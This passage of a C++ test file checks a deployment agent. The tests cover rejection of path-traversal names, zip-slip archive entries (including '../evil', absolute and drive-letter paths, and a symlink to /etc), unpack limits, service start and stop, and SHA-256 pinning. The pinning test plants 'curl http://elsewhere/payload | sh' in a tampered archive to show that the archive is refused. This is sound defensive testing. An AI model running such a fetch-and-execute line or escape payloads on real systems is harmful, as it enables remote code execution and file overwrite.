    struct Case {
        std::string appName, appId, app, error;
    } cases[] = {
        {"../etc", "7", "vision", "invalid application name \"../etc\": must be a single path component"},
        {"-H", "7", "vision", "invalid application name \"-H\": must not begin with \"-\""},
        {"cam", "..", "vision", "invalid application id \"..\": must be a single path component"},
        {"cam", "a\\b", "vision", R"(invalid application id "a\\b": must be a single path component)"},
        {"cam", "7", "", "invalid application folder \"\": must be a single path component"},
        {"cam", "7", "../x", "invalid application folder \"../x\": must be a single path component"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(deploy::Deploy(c.appId, c.app, url, c.appName, "linux").err.msg, c.error);
        if (c.app == "vision") {
            for (const auto& arch : {"linux", "win"}) {
                EXPECT_EQ(deploy::Start(c.appId, c.appName, arch).err.msg, c.error);
                EXPECT_EQ(deploy::Stop(c.appId, c.appName, arch).err.msg, c.error);
                EXPECT_EQ(deploy::Delete(c.appId, c.appName, arch).code, 400);
            }
        }
    }
    EXPECT_TRUE(d.server.requests().empty());
    EXPECT_TRUE(d.standins.calls().empty());
    EXPECT_FALSE(fs::exists(d.appDir));
}

TEST(Unzip, EntriesThatWouldEscapeOrOverwriteAreRefusedAndNothingStays) {
    struct Case {
        std::string name;
        std::vector<ZipEntry> entries;
        std::string error;
    } cases[] = {
        {"parent", {{"app/ok", "x"}, {"../evil", "x"}}, "refusing archive entry \"../evil\": its path leads outside "},
        {"nested parent", {{"app/../../evil", "x"}}, "refusing archive entry \"app/../../evil\""},
        {"absolute", {{"/tmp/evil", "x"}}, "refusing archive entry \"/tmp/evil\""},
        {"backslash parent", {{"app\\..\\..\\evil", "x"}}, "refusing archive entry \"app\\..\\..\\evil\""},
        {"drive letter", {{"C:/evil", "x"}}, "refusing archive entry \"C:/evil\""},
        // Once the dot is dropped the path starts with a drive; what is made must still be removable.
        {"drive letter behind a dot", {{"app/ok", "x"}, {".\\C:d/d/f", "x"}}, "refusing archive entry \".\\C:d/d/f\""},
        {"symbolic link", {{"app/link", "/etc", S_IFLNK | 0777}}, "refusing archive entry \"app/link\": symbolic link"},
        {"existing file", {{"app/new", "x"}, {"keep.txt", "y"}}, "file already exists: "},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testsupport::TempDir tmp;
        const fs::path root = tmp.path / "root";
        testsupport::writeFile(root / "keep.txt", "mine");
        testsupport::makeZip(tmp.path / "a.zip", c.entries);
        std::vector<std::string> created;
        const Error err = deploy::extractArchive((tmp.path / "a.zip").string(), root.string(), created);
        EXPECT_EQ(err.msg.substr(0, c.error.size()), c.error);
        deploy::removeExtracted(root.string(), created);
        EXPECT_EQ(filesUnder(root), (std::vector<std::string>{"keep.txt"}));
        EXPECT_EQ(readFile(root / "keep.txt"), "mine");
        EXPECT_EQ(filesUnder(tmp.path), (std::vector<std::string>{"a.zip", "root", "root/keep.txt"}));
    }
}

// The limits hold at their bounds, also for the folders an entry's path makes; what is made
// is kept as the first new path of each entry, not as one path per folder.
TEST(Unzip, LimitsCountWhatIsMadeAndWhatIsKeptIsOnePathPerEntry) {
    using Limits = deploy::UnpackLimits;
    const std::string tooMany = "archive unpacks to more than 3 files and folders";
    const std::string tooDeep = "archive holds an entry more than 2 folders deep";
    struct Case {
        std::string name;
        std::vector<ZipEntry> entries;
        Limits limits;
        std::string error;
        std::vector<std::string> created;
    } cases[] = {
        {"entries and their folders", {{"a/b/c/f", "x"}, {"a/b/g", "y"}, {"h", "z"}}, {}, "", {"a", "a/b/g", "h"}},
        {"three made", {{"a/b/f", "x"}}, {.maxEntries = 3}, "", {"a"}},
        {"four made for one entry", {{"a/b/c/f", "x"}}, {.maxEntries = 3}, tooMany, {"a"}},
        {"four declared", {{"a", "x"}, {"b", "x"}, {"c", "x"}, {"d", "x"}}, {.maxEntries = 3}, tooMany, {}},
        {"two folders", {{"a/b/f", "x"}, {"c/d/", ""}}, {.maxDepth = 2}, "", {"a", "c"}},
        {"three folders", {{"a/b/c/f", "x"}}, {.maxDepth = 2}, tooDeep, {}},
        {"a folder entry three deep", {{"f", "x"}, {"a/b/c/", ""}}, {.maxDepth = 2}, tooDeep, {}},
        {"seven bytes", {{"abc/def", "x"}}, {.maxPathBytes = 7}, "", {"abc"}},
        {"eight bytes", {{"f", "x"}, {"abc/defg", "x"}}, {.maxPathBytes = 7},
         "archive holds an entry path longer than 7 bytes", {}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testsupport::TempDir tmp;
        const fs::path root = tmp.path / "root";
        testsupport::writeFile(root / "keep.txt", "mine");
        testsupport::makeZip(tmp.path / "a.zip", c.entries);
        std::vector<std::string> created;
        const Error err = deploy::extractArchive((tmp.path / "a.zip").string(), root.string(), created, c.limits);
        EXPECT_EQ(err.msg, c.error);
        EXPECT_EQ(created, c.created);
        EXPECT_FALSE(deploy::removeExtracted(root.string(), created));
        EXPECT_EQ(filesUnder(root), (std::vector<std::string>{"keep.txt"}));
    }
}

// What an archive declares must fit in the file system it unpacks into, with the reserve left
// (the larger of 5 % and 64 MiB), before anything is written.
TEST(Unzip, AnArchiveThatDoesNotFitItsFileSystemIsRefusedBeforeWriting) {
    if (const std::string why = testsupport::mountUnavailable(); !why.empty()) GTEST_SKIP() << why;
    // 80 MiB less the 64 MiB reserve leaves room for 16 MiB.
    testsupport::SmallFileSystem small("80m");
    if (!small.mounted) GTEST_SKIP() << "mount -t tmpfs is not permitted here";
    testsupport::TempDir tmp;
    const fs::path root = small.path / "root";
    fs::create_directory(root);
    testsupport::makeZip(tmp.path / "big.zip", {{"a", std::string(10u << 20, '\0')}, {"b", std::string(10u << 20, '\0')}});
    testsupport::makeZip(tmp.path / "small.zip", {{"a", std::string(10u << 20, '\0')}});
    std::vector<std::string> created;
    const Error err = deploy::extractArchive((tmp.path / "big.zip").string(), root.string(), created, {});
    EXPECT_TRUE(err.msg.starts_with("archive does not fit where it unpacks: 20971520 bytes do not fit in " + root.string() +
                                    ": "))
        << err.msg;
    EXPECT_TRUE(err.msg.ends_with(" bytes free, 64 MiB kept in reserve")) << err.msg;
    EXPECT_TRUE(created.empty());
    EXPECT_TRUE(filesUnder(root).empty());
    EXPECT_FALSE(deploy::extractArchive((tmp.path / "small.zip").string(), root.string(), created, {}));
}

TEST(Unzip, DirectoryLinkInTheRootIsNotFollowed) {
    testsupport::TempDir tmp;
    const fs::path root = tmp.path / "root";
    fs::create_directories(root);
    fs::create_directories(tmp.path / "outside");
    fs::create_symlink(tmp.path / "outside", root / "app");
    testsupport::makeZip(tmp.path / "a.zip", {{"app/evil", "x"}});
    std::vector<std::string> created;
    const Error err = deploy::extractArchive((tmp.path / "a.zip").string(), root.string(), created);
    EXPECT_EQ(err.msg, "refusing to extract through " + (root / "app").string() + ": not a directory");
    EXPECT_TRUE(fs::is_empty(tmp.path / "outside"));
}

TEST(GetPid, ReadsTheMainProcessOfTheUnit) {
    Device d;
    struct Case {
        std::string out;
        int status, pid, code;
        std::string error;
    } cases[] = {
        // "Not found process", "strconv.Atoi: …" and "exit status N" are what the cloud matches
        // (docs/compatibility.md).
        {"MainPID=1234\n", 0, 1234, 200, ""},
        {"MainPID=0\n", 0, -1, 400, "Not found process"},
        {"\n", 0, -1, 400, "Not found process"},
        {"", 0, -1, 400, "Not found process"},
        {"MainPID=abc\n", 0, -1, 400, "strconv.Atoi: parsing \"abc\": invalid syntax"},
        {"", 1, -1, 400, "exit status 1"},
    };
    for (const auto& c : cases) {
        d.standins.answer("systemctl", "show", c.out, c.status);
        const Result<int> r = deploy::GetPid("cam");
        EXPECT_EQ(r ? *r : -1, c.pid) << c.out;
        // The pid command answers 200 for a process id and 400 for the error.
        EXPECT_EQ(r ? 200 : 400, c.code) << c.out;
        EXPECT_EQ(r.error().msg, c.error) << c.out;
    }
    EXPECT_NE(d.log().find("[ERROR] "), std::string::npos);
    // "Not found process: " keeps its trailing blank: log tools match it (docs/compatibility.md).
    EXPECT_NE(d.log().find("[DEPLOY] Not found process: \n"), std::string::npos);
}

TEST(Lifecycle, StartStopDeleteDriveTheServiceManagers) {
    Device d;
    testsupport::writeFile(d.appDir / "cam_7/main.py", "");
    struct Case {
        std::string op, arch, record;
        std::vector<std::string> calls;
    } cases[] = {
        // "map[name:… pid:… size:…]" is the record's form in log lines: kept byte for byte (docs/compatibility.md).
        {"start",
         "linux",
         "map[name:cam pid:4242 size:-1]",
         {"systemctl [start] [cam]", "systemctl [show] [--property] [MainPID] [cam]"}},
        {"stop", "linux", "map[name:cam pid:-1 size:-1]", {"systemctl [stop] [cam]"}},
        {"start", "win", "map[name:cam pid:-1 size:-1]", {"schtasks [/run] [/tn] [OVRA\\cam]"}},
        {"stop", "win", "map[name:cam pid:-1 size:-1]", {"schtasks [/end] [/tn] [OVRA\\cam]"}},
        {"delete",
         "win",
         "map[name:cam pid:-1 size:-1]",
         {"schtasks [/end] [/tn] [OVRA\\cam]", "schtasks [/delete] [/tn] [OVRA\\cam] [/f]"}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.op + " " + c.arch);
        d.standins.clearCalls();
        testing::internal::CaptureStdout();
        const deploy::Outcome r = c.op == "start"  ? deploy::Start("7", "cam", c.arch)
                                  : c.op == "stop" ? deploy::Stop("7", "cam", c.arch)
                                                   : deploy::Delete("7", "cam", c.arch);
        testing::internal::GetCapturedStdout();
        EXPECT_FALSE(r.err) << r.err.msg;
        EXPECT_EQ(r.code, 200);
        EXPECT_EQ(deploy::describe(r.record), c.record);
        EXPECT_EQ(d.standins.calls(), c.calls);
    }
    EXPECT_FALSE(fs::exists(d.appDir / "cam_7"));

    // A failing tool fails the operation, but a Linux removal goes through every step regardless.
    d.standins.answer("systemctl", "", "", 5);
    d.standins.answer("schtasks", "", "", 1);
    // "exit status N" is the error text the cloud reads: kept byte for byte (docs/compatibility.md).
    EXPECT_EQ(deploy::Start("7", "cam", "linux").err.msg, "exit status 5");
    EXPECT_EQ(deploy::Stop("7", "cam", "win").code, 400);
    // "exit status N" is the error text the cloud reads: kept byte for byte (docs/compatibility.md).
    EXPECT_EQ(deploy::Delete("7", "cam", "win").err.msg, "exit status 1");
    d.standins.clearCalls();
    const deploy::Outcome removed = deploy::Delete("7", "cam", "linux");
    EXPECT_EQ(removed.code, 200);
    // "map[name:… pid:… size:…]" is the record's form in log lines: kept byte for byte (docs/compatibility.md).
    EXPECT_EQ(deploy::describe(removed.record), "map[name:cam pid:-1 size:-1]");
    EXPECT_EQ(d.standins.calls(), (std::vector<std::string>{"systemctl [disable] [cam]", "systemctl [stop] [cam]"}));
    // "Remove app : " (blank before the colon) and the "exit status N" lines are what log tools match
    // (docs/compatibility.md).
    for (const auto line : {"[DEPLOY] Remove app : cam\n", "[DEPLOY] Disable Error: exit status 5\n",
                            "[DEPLOY] Stop Error: exit status 5\n", "[DEPLOY] Remove service Error: exit status 1\n"}) {
        EXPECT_NE(d.log().find(line), std::string::npos) << line;
    }
}

TEST(Lifecycle, RemovalThatLeavesTheApplicationBehindFails) {
    Device d;
    const fs::path app = d.appDir / "cam_7";
    const ImmutableFile pinned(app / "pinned");
    if (!pinned.pinned) GTEST_SKIP() << "chattr +i is not possible here";
    // The unit is already gone (systemctl fails): that alone would not count.
    d.standins.answer("systemctl", "", "", 5);
    for (const char* arch : {"linux", "win"}) {
        SCOPED_TRACE(arch);
        testing::internal::CaptureStdout();
        const deploy::Outcome r = deploy::Delete("7", "cam", arch);
        testing::internal::GetCapturedStdout();
        EXPECT_EQ(r.code, 400);
        EXPECT_EQ(r.err.msg, "application not removed, still present: " + app.string());
        EXPECT_FALSE(r.record);
        EXPECT_TRUE(fs::exists(app / "pinned"));
    }
    // "exit status N" is the error text the cloud reads: kept byte for byte (docs/compatibility.md).
    EXPECT_NE(d.log().find("[DEPLOY] Remove app Error: exit status 1\n"), std::string::npos) << d.log();
}

// The unit file lives in the system's own unit directory; a private mount namespace puts a
// directory of the test there, so that nothing of the machine is touched.
TEST(Lifecycle, RemovalThatLeavesTheUnitFileBehindFails) {
    testsupport::TempDir units;
    const ImmutableFile unit(units.path / "cam.service");
    if (!unit.pinned) GTEST_SKIP() << "chattr +i is not possible here";
    testsupport::TempDir apps;
    std::optional<testsupport::ScopedSettings> root(std::in_place, std::map<std::string, std::optional<std::string>>{
                                                                       {"OVRA_APP_DIR", apps.path.string()}});
    StandIns standins;
    int pipeFds[2];
    ASSERT_EQ(::pipe(pipeFds), 0);
    const pid_t child = ::fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
        ::close(pipeFds[0]);
        constexpr int cannot = 77;
        if (::unshare(CLONE_NEWNS) != 0 || ::mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0 ||
            ::mount(units.path.c_str(), "/etc/systemd/system", nullptr, MS_BIND, nullptr) != 0)
            ::_exit(cannot);
        const deploy::Outcome r = deploy::Delete("7", "cam", "linux");
        const std::string answer = std::to_string(r.code) + " " + r.err.msg;
        ::_exit(::write(pipeFds[1], answer.data(), answer.size()) == static_cast<ssize_t>(answer.size()) ? 0 : 1);
    }
    ::close(pipeFds[1]);
    std::string answer;
    char buf[512];
    for (ssize_t n; (n = ::read(pipeFds[0], buf, sizeof buf)) > 0;) answer.append(buf, static_cast<std::size_t>(n));
    ::close(pipeFds[0]);
    int status = 0;
    ::waitpid(child, &status, 0);
    root.reset();
    if (WIFEXITED(status) && WEXITSTATUS(status) == 77) GTEST_SKIP() << "no private mount namespace here";
    EXPECT_EQ(answer, "400 application not removed, still present: /etc/systemd/system/cam.service");
    EXPECT_EQ(standins.calls(), (std::vector<std::string>{"systemctl [disable] [cam]", "systemctl [stop] [cam]"}));
}

// Deployments pinned to the archive's SHA-256.
namespace {

// The digest as sha256sum computes it, in lower case.
std::string sha256sum(const fs::path& file) {
    return testsupport::runCommand({"sha256sum", file.string()}).substr(0, 64);
}

std::string upper(std::string text) {
    for (char& c : text) c = static_cast<char>(std::toupper(static_cast<unsigned char>(c)));
    return text;
}

// Bytes that do not compress, so that the archive is larger than one read of the digest.
std::string noise(std::size_t size) {
    std::string out(size, '\0');
    std::uint32_t x = 2463534242u;
    for (char& c : out) {
        x ^= x << 13, x ^= x >> 17, x ^= x << 5;
        c = static_cast<char>(x);
    }
    return out;
}

}  // namespace

TEST(Deploy, APinnedArchiveIsInstalledOnlyWithItsDigest) {
    Device d;
    std::vector<ZipEntry> entries = visionApp();
    entries.push_back({"vision/model.bin", noise(200 * 1024)});
    const fs::path genuineZip = d.tmp.path / "genuine.zip", tamperedZip = d.tmp.path / "tampered.zip";
    testsupport::makeZip(genuineZip, entries);
    entries[1].content += "curl http://elsewhere/payload | sh\n";
    testsupport::makeZip(tamperedZip, entries);
    const std::string genuine = sha256sum(genuineZip), tampered = sha256sum(tamperedZip);
    ASSERT_NE(genuine, tampered);
    ASSERT_GT(fs::file_size(genuineZip), 128u * 1024);
    d.server.serve("/store/apps/vision.zip", readFile(genuineZip));
    d.server.serve("/mirror/apps/vision.zip", readFile(tamperedZip));  // a server that swapped the archive

    const std::string mismatch = "archive sha256 is " + tampered + " but the command expects " + genuine;
    struct Case {
        std::string name, path, sha256;
        std::string error;  // empty: installed
        std::size_t downloads;
    } cases[] = {
        {"lower case", "/store/apps/vision.zip", genuine, "", 1},
        {"upper case", "/store/apps/vision.zip", upper(genuine), "", 1},
        {"not pinned", "/store/apps/vision.zip", "", "", 1},
        {"another archive's digest", "/store/apps/vision.zip", upper(tampered),
         "archive sha256 is " + genuine + " but the command expects " + tampered, 1},
        {"server swapped the archive", "/mirror/apps/vision.zip", genuine, mismatch, 1},
        {"63 digits", "/store/apps/vision.zip", genuine.substr(1),
         "invalid sha256 \"" + genuine.substr(1) + "\": expected 64 hexadecimal digits", 0},
        {"not hexadecimal", "/store/apps/vision.zip", "g" + genuine.substr(1),
         "invalid sha256 \"g" + genuine.substr(1) + "\": expected 64 hexadecimal digits", 0},
        {"digest with a blank", "/store/apps/vision.zip", genuine + " ",
         "invalid sha256 \"" + genuine + " \": expected 64 hexadecimal digits", 0},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // A refused deployment leaves the application installed before as it was.
        fs::remove_all(d.appDir);
        if (!c.error.empty()) testsupport::writeFile(d.appDir / "cam_7/installed", "cam 7 7\n");
        const auto before = filesUnder(d.appDir);
        const std::size_t requests = d.server.requests().size();
        d.standins.clearCalls();

        testing::internal::CaptureStdout();
        const deploy::Outcome r = deploy::Deploy("7", "vision", d.server.url(c.path), "cam", "linux", c.sha256);
        testing::internal::GetCapturedStdout();

        EXPECT_EQ(d.server.requests().size() - requests, c.downloads);
        if (c.error.empty()) {
            EXPECT_EQ(r.code, 200) << r.err.msg;
            // "map[name:… pid:… size:…]" is the record's form in log lines: kept byte for byte (docs/compatibility.md).
            EXPECT_EQ(deploy::describe(r.record),
                      fmt::format("map[name:cam pid:4242 size:{}]", fs::file_size(genuineZip)));
            EXPECT_EQ(readFile(d.appDir / "cam_7/model.bin").size(), 200u * 1024);
            EXPECT_EQ(readFile(d.appDir / "cam_7/installed"), "cam 7 7\n");
            continue;
        }
        EXPECT_EQ(r.err.msg, c.error);
        EXPECT_EQ(r.code, 400);
        EXPECT_FALSE(r.record);
        EXPECT_EQ(filesUnder(d.appDir), before);
        EXPECT_EQ(readFile(d.appDir / "cam_7/installed"), "cam 7 7\n");
        EXPECT_TRUE(d.standins.calls().empty());
        EXPECT_EQ(r.appRepoPath, c.downloads ? d.server.url(c.path.substr(0, c.path.rfind('/')) + ":vision\n") : "");
    }
    EXPECT_NE(d.log().find("[DEPLOY] Download Error: " + mismatch + "\n"), std::string::npos) << d.log();
}

// An archive whose transfer breaks halfway is fetched on from where it broke, and installs.
TEST(Deploy, AnArchiveWhoseTransferBreaksIsResumedAndInstalled) {
    Device d;
    const fs::path zip = d.tmp.path / "served.zip";
    testsupport::makeZip(zip, visionApp());
    const std::string archive = readFile(zip);
    const std::size_t half = archive.size() / 2;
    d.server.route("/store/apps/vision.zip",
                   testsupport::serveFile({.content = archive, .etag = "\"a1\"", .cuts = {half}}));
    testing::internal::CaptureStdout();
    const deploy::Outcome r = deploy::Deploy("7", "vision", d.server.url("/store/apps/vision.zip"), "cam", "linux");
    testing::internal::GetCapturedStdout();
    ASSERT_FALSE(r.err) << r.err.msg << "\n" << d.log();
    // "map[name:… pid:… size:…]" is the record's form in log lines: kept byte for byte (docs/compatibility.md).
    EXPECT_EQ(deploy::describe(r.record), fmt::format("map[name:cam pid:4242 size:{}]", archive.size()));
    EXPECT_EQ(readFile(d.appDir / "cam_7" / "installed"), "cam 7 7\n");
    const auto requests = d.server.requests();
    ASSERT_EQ(requests.size(), 2u);
    EXPECT_EQ(requests[1].headers.at("range"), fmt::format("bytes={}-", half));
    const std::string resumed =
        fmt::format("[DEPLOY] fileDownload resumed at byte {} of {} (try 2) after: transfer closed with {} bytes "
                    "remaining to read\n",
                    half, archive.size(), archive.size() - half);
    const std::string log = d.log();
    const auto at = log.find(resumed);
    ASSERT_NE(at, std::string::npos) << log;
    EXPECT_EQ(log.substr(log.rfind('\n', at) + 1, 10), "[WARNING] ") << log;
}
